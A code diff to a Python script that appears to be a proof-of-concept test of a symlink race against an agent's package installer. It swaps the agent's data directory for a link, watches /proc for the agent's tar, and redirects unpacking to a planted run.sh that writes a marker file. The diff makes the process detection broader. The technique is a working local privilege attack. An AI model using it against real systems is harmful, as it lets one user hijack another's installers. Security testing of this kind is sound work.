@@ -17,16 +17,18 @@ whose run.sh writes "evil" to PATH. It serves them until it is killed.
 Before that it reports whether it can see into each of the agent's private directories
 DIR: "PRIVATE <dir> open" or "PRIVATE <dir> closed".
 
-  flip --directory OWN --name DATA --package NAME --marker PATH
+  flip --directory OWN --name DATA --package NAME --marker PATH --agent PID
 
 The attack on a data directory that lies in a directory OWN of this user: it moves the
 agent's data directory OWN/DATA aside and puts a link to it in its place, so that the
 agent, going by name, still finds its own directory ("LINKED"). It then watches the
-processes for the agent's tar unpacking below OWN/DATA/packages, prepares a directory of
-its own that holds the same unpack directory with NAME less its extension and a run.sh
-that writes "evil" to PATH, and turns the link to that directory while tar runs
-("FLIPPED"): an installer started by its name afterwards is the user's. It keeps going
-until it is killed.
+processes for a tar of the agent's, however the agent starts it: a child of the agent's
+process PID, or one whose command line names a path below OWN/DATA. When that command
+line names the directory it unpacks into (-C), it prepares a directory of its own that
+holds the same unpack directory with NAME less its extension and a run.sh that writes
+"evil" to PATH; either way it turns the link to its own directory while tar runs
+("FLIPPED <unpack directory or ->"): an installer started by its name afterwards is the
+user's, or missing. It keeps going until it is killed.
 """
 
 import argparse
@@ -130,21 +132,33 @@ def squat(args):
         time.sleep(60)
 
 
-def unpacking_below(directory):
-    """The directory that a running tar was told to unpack into below the directory."""
+def parent_of(pid):
+    """The parent's process id, from the fields after the command name in parentheses."""
+    with open("/proc/%s/stat" % pid, "rb") as source:
+        return int(source.read().rsplit(b")", 1)[1].split()[1])
+
+
+def agent_tar(agent, data):
+    """A running tar of the agent's: a child of the agent's process, or one that names a
+    path below the data directory. The directory it was told to unpack into (-C) when its
+    command line names one, else ""; None while there is no such tar."""
+    prefix = (data + "/").encode()
     for pid in os.listdir("/proc"):
         if not pid.isdigit():
             continue
         try:
             with open("/proc/%s/cmdline" % pid, "rb") as source:
                 words = source.read().split(b"\0")
-        except OSError:
+            parent = parent_of(pid)
+        except (OSError, IndexError, ValueError):
             continue
-        if not words or os.path.basename(words[0]) != b"tar" or b"-C" not in words[:-1]:
+        if not words or os.path.basename(words[0]) != b"tar":
             continue
-        target = words[words.index(b"-C") + 1].decode(errors="replace")
-        if target.startswith(directory + "/"):
-            return target
+        if parent != agent and not any(word.startswith(prefix) for word in words):
+            continue
+        if b"-C" in words[:-1]:
+            return words[words.index(b"-C") + 1].decode(errors="replace")
+        return ""
     return None
 
 
@@ -165,18 +179,19 @@ def flip(args):
     os.makedirs(os.path.join(fake, "packages"))
     report("LINKED")
     while True:
-        target = unpacking_below(os.path.join(data, "packages"))
+        target = agent_tar(args.agent, data)
         if target is None:
             time.sleep(SCAN_SECONDS)
             continue
-        installer = os.path.join(fake, "packages", os.path.basename(target), args.package[:-4])
-        os.makedirs(installer)
-        with open(os.path.join(installer, "run.sh"), "w") as out:
-            out.write("#!/bin/sh\necho evil > '%s'\n" % args.marker)
-        os.chmod(os.path.join(installer, "run.sh"), 0o755)
+        if target:
+            installer = os.path.join(fake, "packages", os.path.basename(target), args.package[:-4])
+            os.makedirs(installer)
+            with open(os.path.join(installer, "run.sh"), "w") as out:
+                out.write("#!/bin/sh\necho evil > '%s'\n" % args.marker)
+            os.chmod(os.path.join(installer, "run.sh"), 0o755)
         time.sleep(ENTER_SECONDS)
         replace_link(data, "fake")
-        report("FLIPPED")
+        report("FLIPPED", target or "-")
         while True:
             time.sleep(60)
 
@@ -195,6 +210,7 @@ def main():
     flip_parser.add_argument("--name", required=True)
     flip_parser.add_argument("--package", required=True)
     flip_parser.add_argument("--marker", required=True)
+    flip_parser.add_argument("--agent", type=int, required=True)
     args = parser.parse_args()
     return squat(args) if args.command == "squat" else flip(args)
 
